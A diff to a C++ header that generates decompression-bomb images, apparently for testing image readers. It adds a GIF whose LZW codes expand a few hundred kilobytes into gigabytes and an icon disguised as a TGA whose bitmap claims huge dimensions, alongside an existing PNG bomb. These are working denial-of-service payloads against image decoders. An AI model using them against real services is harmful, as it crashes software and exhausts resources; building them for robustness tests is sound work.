@@ -1,9 +1,10 @@
 #pragma once
-// A decompression bomb: a valid grey PNG of width x height black pixels whose data is one deflate block of
+// Decompression bombs. A valid grey PNG of width x height black pixels whose data is one deflate block of
 // fixed codes (a zero, then copies of 258 bytes at distance 1), about 1/1300 of the picture's size. Made
 // bit by bit in milliseconds; a compressor would take seconds over the hundreds of megabytes.
 #include <zlib.h>
 
+#include <algorithm>
 #include <cstdint>
 #include <fstream>
 #include <string>
@@ -74,8 +75,77 @@ inline std::string png(uint32_t width, uint32_t height) {
            chunk("IEND", "");
 }
 
+inline std::string le16(uint32_t v) {
+    return std::string{char(v), char(v >> 8)};
+}
+
+// A GIF of `frames` frames of width x height black pixels, each frame LZW codes for ever longer runs of
+// zeros, about 1/1500 of the frame's pixels: a few hundred kilobytes that decode to gigabytes.
+inline std::string gif(uint32_t width, uint32_t height, uint32_t frames) {
+    std::string file = "GIF89a" + le16(width) + le16(height) + std::string("\x80\x00\x00", 3);
+    file += std::string("\x00\x00\x00\xff\xff\xff", 6); // two colours
+    const uint32_t clear = 4, end = 5, first = 6;
+    for (uint32_t f = 0; f < frames; ++f) {
+        file += ',' + le16(0) + le16(0) + le16(width) + le16(height) + '\0';
+        file += '\x02'; // the smallest code size: four colours
+        // The decoder's table as it reads the codes: entry first + k is a run of k + 2 zeros.
+        Bits bits;
+        uint32_t size = 3, next = first, run = 1;
+        bool fresh = true;
+        auto emit = [&](uint32_t code) {
+            bits.put(code, int(size));
+            if (code == clear) {
+                size = 3, next = first, run = 1, fresh = true;
+                return;
+            }
+            if (!fresh && next < 4096 && ++next == (1u << size) && size < 12) ++size;
+            fresh = false;
+        };
+        emit(clear);
+        for (uint64_t left = uint64_t(width) * height; left > 0;) {
+            if (next >= 4094) emit(clear);
+            const uint64_t take = std::min<uint64_t>(run, left);
+            emit(take == 1 ? 0 : first + uint32_t(take) - 2);
+            left -= take;
+            ++run;
+        }
+        emit(end);
+        const std::string data = bits.finish();
+        for (size_t at = 0; at < data.size(); at += 255) {
+            const size_t n = std::min<size_t>(255, data.size() - at);
+            file += char(n) + data.substr(at, n);
+        }
+        file += '\0';
+    }
+    return file + ';';
+}
+
+inline std::string le32(uint32_t v) {
+    return le16(v) + le16(v >> 16);
+}
+
+// An icon whose directory also reads as the header of a 32 x 16 TGA, holding a bitmap that claims
+// width x height pixels: a reader that lets the toolkit guess the format decodes it as an icon of that size.
+inline std::string disguisedIcon(uint32_t width, uint32_t height) {
+    const std::string directory = le16(0) + le16(1) + le16(1);
+    // 0 x 0 pixels, no palette, one plane, 32 bits (the TGA's width); a size whose bytes are the TGA's
+    // height and depth; the bitmap right after the entry.
+    const std::string entry = std::string(4, '\0') + le16(1) + le16(32) + le32(0x00080010) + le32(22);
+    const std::string bitmap = le32(40) + le32(width) + le32(2 * height) + le16(1) + le16(1) + le32(0) +
+                               le32(0) + le32(0) + le32(0) + le32(2) + le32(0) + le32(0) + le32(0x00ffffff);
+    return directory + entry + bitmap + std::string(4096, '\0');
+}
+
 inline void write(const std::string& path, uint32_t width, uint32_t height) {
     std::ofstream(path, std::ios::binary) << png(width, height);
+}
+
+inline void writeIcon(const std::string& path, uint32_t width, uint32_t height) {
+    std::ofstream(path, std::ios::binary) << disguisedIcon(width, height);
+}
+
+inline void writeGif(const std::string& path, uint32_t width, uint32_t height, uint32_t frames) {
+    std::ofstream(path, std::ios::binary) << gif(width, height, frames);
 }
 
 } // namespace picturebomb
